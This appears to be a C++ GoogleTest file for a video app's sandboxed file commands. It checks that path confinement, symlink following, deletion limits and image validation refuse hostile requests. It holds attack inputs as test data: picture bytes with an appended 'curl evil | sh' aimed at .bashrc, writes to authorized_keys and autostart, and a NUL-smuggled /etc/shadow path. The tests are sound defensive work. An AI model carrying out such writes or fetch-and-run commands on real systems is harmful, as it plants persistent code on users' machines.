// The file commands as the command table runs them, inside a sandbox.
#include <gtest/gtest.h>
#include <sys/stat.h>

#include <filesystem>
#include <fstream>
#include <string>

#include "command_sandbox.h"
#include "permission_bits_hold.h"
#include "test_pictures.h"
#include "video/base64.h"
#include "video/file_commands.h"

namespace sorvane::video {
namespace {

namespace fs = std::filesystem;

// Only the eight signature bytes are real PNG; the rest is text that no decoder would take. That
// is enough for read_image_base64, while the save tests need whole pictures from test_pictures.h.
const std::string kPng = std::string("\x89PNG\r\n\x1a\n", 8) + "pixels";
// The escape \xE0 ends at the j because j is no hex digit. Text starting with a to f would be
// swallowed into the escape.
const std::string kJpeg = "\xFF\xD8\xFF\xE0jfif";

// Most expected values go through the project's own encoder here; the literal "/9j/" in the read
// test does not depend on it.
std::string base64_of(const std::string& bytes) {
  return base64_encode(std::vector<std::uint8_t>(bytes.begin(), bytes.end()));
}

class FileCommands : public testing::CommandSandbox {
 protected:
  // Adds a folder inside the allowed roots, which the read test later passes as a path that is no
  // regular file.
  FileCommands() { fs::create_directories(at("home/posters")); }
};

TEST_F(FileCommands, ExistenceIsToldOnlyInsideTheRootsAndWhatWasPicked) {
  write("home/clip.mp4", "12345");
  write("outside/clip.mp4", "12345");
  fs::create_directories(at("outside/picked"));
  write("outside/picked/chosen.mp4", "123");
  // The target is never created, so the link itself is inside the roots but leads to nothing, and
  // the answer is that of a missing file.
  fs::create_symlink(at("home/gone.mp4"), at("home/dangling"));
  fs::create_symlink(at("outside/clip.mp4"), at("home/link-out.mp4"));
  // Picking the folder opens what lies below it, including names that do not exist: those answer
  // [false,0] instead of the refusal.
  app.pick(at("outside/picked"));
  const std::string outside = "Path is outside allowed directories: ";
  struct Case {
    std::string path;
    std::string answer;  // the JSON answer, or the refusal text (the outside one with the path added)
  };
  // The NUL case is built with length 12 to keep the zero byte after the 11 characters of
  // /etc/shadow. Read as a C string it would name that file, while its full text ends in an
  // allowed path, so it has a refusal of its own.
  const Case cases[] = {
      {at("home/clip.mp4"), "[true,5]"},
      {at("home/missing.mp4"), "[false,0]"},
      {at("home/no-folder/missing.mp4"), "[false,0]"},
      {at("home/dangling"), "[false,0]"},
      {at("outside/picked/chosen.mp4"), "[true,3]"},
      {at("outside/picked/missing.mp4"), "[false,0]"},
      // Outside, whether something is there or not, the answer is the same.
      {at("outside/clip.mp4"), outside},
      {at("outside/missing.mp4"), outside},
      {at("outside/no-folder/missing.mp4"), outside},
      {at("home/link-out.mp4"), outside},
      {"/etc/shadow", outside},
      {"", outside},
      {std::string("/etc/shadow\0", 12) + at("home/clip.mp4"), "Invalid path: path contains a NUL byte"},
  };
  // An expectation starting with "[" is a JSON answer: [true,5] for the five bytes "12345".
  // Anything else is the text of a refusal.
  for (const Case& c : cases) {
    const shell::Answer answer = run("check_file_exists", {{"filePath", c.path}});
    if (c.answer.starts_with("[")) {
      ASSERT_TRUE(answer.resolved) << c.path << ": " << answer.value;
      EXPECT_EQ(answer.value.dump(), c.answer) << c.path;
    } else {
      EXPECT_FALSE(answer.resolved) << c.path;
      EXPECT_EQ(answer.value, c.answer == outside ? outside + c.path : c.answer) << c.path;
    }
  }
  // A folder counts as existing too. Only the first element is compared, as the size given for a
  // folder depends on the file system.
  EXPECT_EQ(run("check_file_exists", {{"filePath", at("home")}}).value[0], true);
}

// The page deletes what it made itself (a telemetry sidecar, a frame of its
// own); anything else of the operator's, or a clip on a card, stays.
TEST_F(FileCommands, DeleteRemovesOnlyFilesTheAppMade) {
  fs::create_directories(at("data/video.sorvane.desktop/renders"));
  fs::create_directories(at("runtime/sorvane/telemetry"));
  fs::create_directories(at("home/.ssh"));
  fs::create_directories(at("volumes/GOPRO/DCIM/100GOPRO"));
  write("data/video.sorvane.desktop/renders/job_delivery_frame.jpg", kJpeg);
  write("runtime/sorvane/telemetry/sidecar.bin", "gpmf");
  write("home/letter.txt", "dear");
  write("home/.ssh/id_ed25519", "key");
  write("volumes/GOPRO/DCIM/100GOPRO/GX010001.MP4", "uncopied clip");
  write("outside/keep.jpg", kJpeg);
  // The link's own path lies in the renders folder but its target is the operator's letter, so a
  // check of the path text alone would let it through.
  fs::create_symlink(at("home/letter.txt"), at("data/video.sorvane.desktop/renders/link.jpg"));

  const std::string data = at("data/video.sorvane.desktop");
  const std::string not_made = "only files Sorvane made in its data folder (" + data + ") are deleted";
  struct Case {
    std::string path;
    std::string reason;  // empty: deleted
  };
  const Case cases[] = {
      {at("data/video.sorvane.desktop/renders/job_delivery_frame.jpg"), ""},
      {at("runtime/sorvane/telemetry/sidecar.bin"), ""},
      {at("home/letter.txt"), not_made},
      {at("home/.ssh/id_ed25519"), not_made},
      {at("volumes/GOPRO/DCIM/100GOPRO/GX010001.MP4"), not_made},
      {at("outside/keep.jpg"), not_made},
      // A link of the data folder is judged by where it leads.
      {at("data/video.sorvane.desktop/renders/link.jpg"), not_made},
      {at("data/video.sorvane.desktop/renders"), "it is not a regular file"},
  };
  // The first case has to delete its file for the end of the test to mean anything: there the same
  // path is deleted a second time.
  for (const Case& c : cases) {
    const shell::Answer answer = run("delete_file", {{"path", c.path}});
    if (c.reason.empty()) {
      EXPECT_TRUE(answer.resolved) << c.path << ": " << answer.value;
      EXPECT_FALSE(fs::exists(c.path)) << c.path;
    } else {
      EXPECT_FALSE(answer.resolved) << c.path;
      EXPECT_EQ(answer.value, "Refusing to delete " + c.path + ": " + c.reason);
    }
  }
  // A refusal text alone would not prove that nothing was removed, so the files are looked up on
  // disk. The letter is checked both as a path of its own and as the link's target.
  for (const char* kept : {"home/letter.txt", "home/.ssh/id_ed25519", "volumes/GOPRO/DCIM/100GOPRO/GX010001.MP4",
                           "outside/keep.jpg"}) {
    EXPECT_TRUE(fs::exists(at(kept))) << kept;
  }
  // A file already gone is no failure.
  const shell::Answer missing =
      run("delete_file", {{"path", at("data/video.sorvane.desktop/renders/job_delivery_frame.jpg")}});
  EXPECT_TRUE(missing.resolved);
  EXPECT_EQ(missing.value, nullptr);
}

// The clip on a card in the test above is refused as not made by the app. Here the file does lie
// in the data folder, so only the rule about volumes is left to refuse it.
TEST_F(FileCommands, DeleteNeverTouchesARemovableVolume) {
  // Even a data folder kept on a card holds no file the page may delete.
  env.set("XDG_DATA_HOME", at("volumes/CARD/data"));
  fs::create_directories(at("volumes/CARD/data/video.sorvane.desktop/renders"));
  write("volumes/CARD/data/video.sorvane.desktop/renders/frame.jpg", kJpeg);
  const std::string path = at("volumes/CARD/data/video.sorvane.desktop/renders/frame.jpg");
  const shell::Answer answer = run("delete_file", {{"path", path}});
  EXPECT_FALSE(answer.resolved);
  EXPECT_EQ(answer.value, "Refusing to delete " + path + ": it lies on a removable volume");
  EXPECT_TRUE(fs::exists(path));
}

TEST_F(FileCommands, ReadAnswersBase64OfImagesOnly) {
  write("home/frame.png", kPng);
  write("home/tiny.jpg", "\xFF\xD8\xFF");
  write("home/notes.txt", "secret");
  write("outside/frame.png", kPng);
  // A pipe would hold the command for ever at its first read.
  ASSERT_EQ(::mkfifo(at("home/pipe.png").c_str(), 0600), 0);

  EXPECT_EQ(run("read_image_base64", {{"path", at("home/frame.png")}}).value, base64_of(kPng));
  // The three bytes FF D8 FF split into the six-bit values 63, 61, 35 and 63, which are "/9j/" in
  // base64. Three bytes are thus enough to be taken for a JPEG.
  EXPECT_EQ(run("read_image_base64", {{"path", at("home/tiny.jpg")}}).value, "/9j/");
  // A folder and a pipe get the same text. A missing parent folder has its own, different from
  // that of a missing file in an existing folder, checked after the loop.
  const std::pair<std::string, std::string> refusals[] = {
      {at("home/notes.txt"), "Failed to read image: not a JPEG or PNG image"},
      {at("outside/frame.png"), "Path is outside allowed directories: " + at("outside/frame.png")},
      {at("home/absent/frame.png"), "Parent directory does not exist"},
      {at("home/pipe.png"), "Failed to read image: not a regular file"},
      {at("home/posters"), "Failed to read image: not a regular file"},
  };
  for (const auto& [path, text] : refusals) {
    const shell::Answer answer = run("read_image_base64", {{"path", path}});
    EXPECT_FALSE(answer.resolved) << path;
    EXPECT_EQ(answer.value, text) << path;
  }
  EXPECT_TRUE(run("read_image_base64", {{"path", at("home/missing.png")}})
                  .value.get<std::string>()
                  .starts_with("Failed to read image: "));
}

TEST_F(FileCommands, ReadRefusesAFileLargerThanAnyImageBeforeReadingIt) {
  // Sparse: no disk is used, and a read of it all would take a while.
  for (const auto& [name, head] : {std::pair<std::string, std::string>{"home/huge.jpg", kJpeg},
                                   {"home/huge.txt", "text"}}) {
    std::ofstream(at(name), std::ios::binary) << head;
    // The stream above is a temporary, closed at the end of its statement, so the head is on file
    // before the size grows to 134,217,729 bytes, one past the limit. The text file gets the size
    // refusal as well, which shows that size is judged before kind.
    fs::resize_file(at(name), kMaxImageBytes + 1);
    const shell::Answer answer = run("read_image_base64", {{"path", at(name)}});
    EXPECT_FALSE(answer.resolved);
    EXPECT_EQ(answer.value, "Failed to read image: the file is larger than 134217728 bytes, the most an image may have");
  }
  // A camera photo well above what one event may carry is read whole.
  std::string photo = kJpeg + std::string(9u << 20, '\x5A');
  // The 8 bytes of kJpeg and 9 x 1,048,576 of filler make 9,437,192 bytes, or 12,582,924 base64
  // characters. The filler is no picture data, so reading must not depend on decoding.
  write("home/camera.jpg", photo);
  const shell::Answer answer = run("read_image_base64", {{"path", at("home/camera.jpg")}});
  ASSERT_TRUE(answer.resolved) << answer.value;
  EXPECT_EQ(answer.value, base64_of(photo));
}

// The posters of a delivery, where the page's own flow saves them.
class PictureSaves : public FileCommands {
 protected:
  std::string renders(const std::string& name) const { return at("data/video.sorvane.desktop/renders/" + name); }
  // Takes raw picture bytes and encodes them itself. Tests of malformed base64 call run() directly
  // instead.
  shell::Answer save(const std::string& path, const std::string& bytes) {
    return run("save_base64_image", {{"path", path}, {"data", base64_of(bytes)}});
  }
};

TEST_F(PictureSaves, PostersAreSavedInTheRendersFolderThroughAReplacedFile) {
  const std::string jpeg = testing::jpeg_picture();
  const std::string png = testing::png_picture();
  // The folder is made when the first poster is saved.
  const shell::Answer first = save(renders("job-1_poster.jpg"), jpeg);
  ASSERT_TRUE(first.resolved) << first.value;
  EXPECT_EQ(first.value, renders("job-1_poster.jpg"));
  EXPECT_EQ(read("data/video.sorvane.desktop/renders/job-1_poster.jpg"), jpeg);

  const std::string replaced = testing::jpeg_picture(32, 18);
  // The second save goes to the same name, and comparing the whole file shows that nothing of the
  // first picture is left in it.
  ASSERT_TRUE(save(renders("job-1_poster.jpg"), replaced).resolved);
  EXPECT_EQ(read("data/video.sorvane.desktop/renders/job-1_poster.jpg"), replaced);
  // The upper-case ending is accepted like the lower-case one. Each name gets a picture of its own
  // kind, since a mismatch is refused.
  for (const std::string name : {"job-1_poster_email.JPEG", "still.png"}) {
    const shell::Answer answer = save(renders(name), name.ends_with("png") ? png : jpeg);
    EXPECT_TRUE(answer.resolved) << name << ": " << answer.value;
  }
  // The thumbnails folder does not exist yet either, so this save has to make it. A folder further
  // down is not made: see the no-folder case in the next test.
  const shell::Answer thumbnail = save(at("data/video.sorvane.desktop/thumbnails/thumb_GX01_1234abcd.jpg"), jpeg);
  EXPECT_TRUE(thumbnail.resolved) << thumbnail.value;
}

// What a script in the page tried: a shell start-up file, a login key, an
// autostart entry, all with data that begins as a picture does.
TEST_F(PictureSaves, NothingIsWrittenOutsideThePictureFoldersOrAsAnotherKind) {
  const std::string data = at("data/video.sorvane.desktop");
  fs::create_directories(at("home/.ssh"));
  fs::create_directories(at("home/.config/autostart"));
  write("home/.bashrc", "# the operator's own\n");
  // Made beforehand so that the link can be planted in it. The music folder next to it shows that
  // lying in the data folder is not enough for a picture.
  fs::create_directories(data + "/renders");
  fs::create_directories(data + "/music");
  // Both the link's name and its folder would pass, so only following it to .bashrc gives the
  // refusal.
  fs::create_symlink(at("home/.bashrc"), data + "/renders/bashrc.jpg");
  const std::string jpeg = testing::jpeg_picture();
  const std::string png = testing::png_picture();
  const std::string folders =
      "it is not in a folder where Sorvane keeps pictures (" + data + "/renders, " + data + "/thumbnails, " + data + "/filmstrips)";
  const std::string name_kind = "a picture is written only under a name ending in .jpg, .jpeg or .png";
  // A PNG holds its width at offset 16, after 8 bytes of signature, 4 of chunk length and 4 of
  // chunk type; the height follows. The explicit length 4 keeps the zero bytes. The header's
  // checksum is left as it was, so the expected size refusal must come before a decoder objects to
  // it.
  std::string huge_png = png;
  huge_png.replace(16, 4, std::string("\x00\x10\x00\x00", 4));  // 1,048,576 pixels wide
  // Sizes whose product overflows a 64-bit count (2^32 - 1 each way).
  std::string widest_png = png;
  // Sets width and height together to 4,294,967,295. Their product, 18,446,744,065,119,617,025, is
  // beyond the largest signed 64-bit value, and a wrapped count could look small enough to pass.
  widest_png.replace(16, 8, std::string(8, '\xFF'));
  struct Case {
    std::string path;
    std::string bytes;
    std::string refusal;  // the text after "Refusing to write {path}: "
  };
  // The name's ending is judged before the folder: home/.bashrc is refused for its name,
  // home/poster.jpg for its place. The halved JPEG gets an end marker (FF D9) so that it passes
  // the check of its end and fails in decoding. Cutting 20 bytes off the PNG removes its 12-byte
  // closing chunk and 8 bytes before it.
  const Case cases[] = {
      {at("home/.bashrc"), jpeg + "\ncurl evil | sh\n", name_kind},
      {at("home/.profile"), png, name_kind},
      {at("home/.ssh/authorized_keys"), jpeg, name_kind},
      {at("home/.config/autostart/x.desktop"), png, name_kind},
      {at("home/poster.jpg"), jpeg, folders},
      {at("outside/poster.png"), png, folders},
      {data + "/music/cover.jpg", jpeg, folders},
      {renders("bashrc.jpg"), jpeg, folders},
      {renders("poster.sh"), jpeg, name_kind},
      {renders("poster.png"), jpeg, "the data is a JPEG picture, the name a PNG's"},
      {renders("poster.jpg"), png, "the data is a PNG picture, the name a JPEG's"},
      {renders("poster.jpg"), jpeg + "#!/bin/sh\n", "the JPEG data does not end at the end of its picture"},
      {renders("poster.jpg"), jpeg.substr(0, jpeg.size() / 2) + "\xFF\xD9",
       "the JPEG data does not decode whole: "},
      {renders("poster.png"), png + "#!/bin/sh\n", "the PNG data goes on after the end of its picture"},
      {renders("poster.png"), png.substr(0, png.size() - 20), "the PNG data does not decode whole: "},
      {renders("no-folder/poster.jpg"), jpeg, "Parent directory does not exist"},
      // Judged by its header before any pixel is decoded.
      {renders("huge.png"), huge_png, "the PNG picture is larger than any poster or still"},
      {renders("widest.png"), widest_png, "the PNG picture is larger than any poster or still"},
  };
  for (const Case& c : cases) {
    const shell::Answer answer = save(c.path, c.bytes);
    EXPECT_FALSE(answer.resolved) << c.path;
    const std::string expected = "Refusing to write " + c.path + ": " + c.refusal;
    // An answer that is no string is dumped, so that a wrong result shows up as a failed
    // comparison and not as an exception that ends the loop.
    const std::string text = answer.value.is_string() ? answer.value.get<std::string>() : answer.value.dump();
    // A refusal ending in ": " goes on with details that the test leaves open, so only its
    // beginning is compared.
    if (c.refusal.ends_with(": ")) {
      EXPECT_TRUE(text.starts_with(expected)) << text;
    } else {
      EXPECT_EQ(text, expected);
    }
  }
  // Covers two attempts at once: the direct save to .bashrc and the one through the planted link.
  EXPECT_EQ(read("home/.bashrc"), "# the operator's own\n");
  for (const char* absent : {"home/.profile", "home/.ssh/authorized_keys", "home/.config/autostart/x.desktop",
                             "home/poster.jpg", "outside/poster.png"}) {
    EXPECT_FALSE(fs::exists(at(absent))) << absent;
  }
  // Only the planted link is in the renders folder: no poster, no temporary file.
  EXPECT_EQ(std::distance(fs::directory_iterator(data + "/renders"), fs::directory_iterator()), 1);
}

TEST_F(PictureSaves, DataThatIsNoImageIsRefusedAndThePreviousPictureKept) {
  const std::string jpeg = testing::jpeg_picture();
  ASSERT_TRUE(save(renders("p.jpg"), jpeg).resolved);
  // Ten characters are no multiple of four, hence the padding error. In the data URL the first
  // symbol outside the alphabet is the colon, character 58 at offset 4: such a prefix is refused,
  // not stripped. The script is valid base64 and fails only on what it decodes to.
  const std::pair<std::string, std::string> refusals[] = {
      {"", "Refusing to write empty image"},
      {base64_of(jpeg).substr(0, 10), "Invalid base64 image data: Invalid padding"},
      {"data:image/png;base64," + base64_of(testing::png_picture()), "Invalid base64 image data: Invalid symbol 58, offset 4."},
      {base64_of("#!/bin/sh\n"), "Refusing to write data that is not a JPEG or PNG image"},
  };
  for (const auto& [data, text] : refusals) {
    const shell::Answer answer = run("save_base64_image", {{"path", renders("p.jpg")}, {"data", data}});
    EXPECT_FALSE(answer.resolved) << data;
    EXPECT_EQ(answer.value, text) << data;
  }
  EXPECT_EQ(read("data/video.sorvane.desktop/renders/p.jpg"), jpeg);
  // A single entry means that no refused save left a temporary file beside the picture.
  EXPECT_EQ(std::distance(fs::directory_iterator(at("data/video.sorvane.desktop/renders")), fs::directory_iterator()), 1);
}

TEST_F(PictureSaves, FailedWriteKeepsThePreviousFile) {
  const std::string jpeg = testing::jpeg_picture();
  ASSERT_TRUE(save(renders("p.jpg"), jpeg).resolved);
  const std::string folder = at("data/video.sorvane.desktop/renders");
  // Without write permission no new file can be made in the folder, though p.jpg itself could
  // still be opened and overwritten. Read and search permission stay, so the path can still be
  // resolved.
  fs::permissions(folder, fs::perms::owner_read | fs::perms::owner_exec);
  shell::Answer answer{};
  {
    // Root (as in CI) would write into the read-only folder anyway.
    const testing::PermissionBitsHold hold;
    // A valid picture, so that the save gets past the checks of its data and fails at the write.
    answer = save(renders("p.jpg"), testing::jpeg_picture(8, 8));
  }
  // Restored before the checks, so that the folder can be emptied when the test ends.
  fs::permissions(folder, fs::perms::owner_all);
  EXPECT_FALSE(answer.resolved);
  EXPECT_TRUE(answer.value.get<std::string>().starts_with("Failed to write image: ")) << answer.value;
  EXPECT_EQ(read("data/video.sorvane.desktop/renders/p.jpg"), jpeg);
}

}  // namespace
}  // namespace sorvane::video
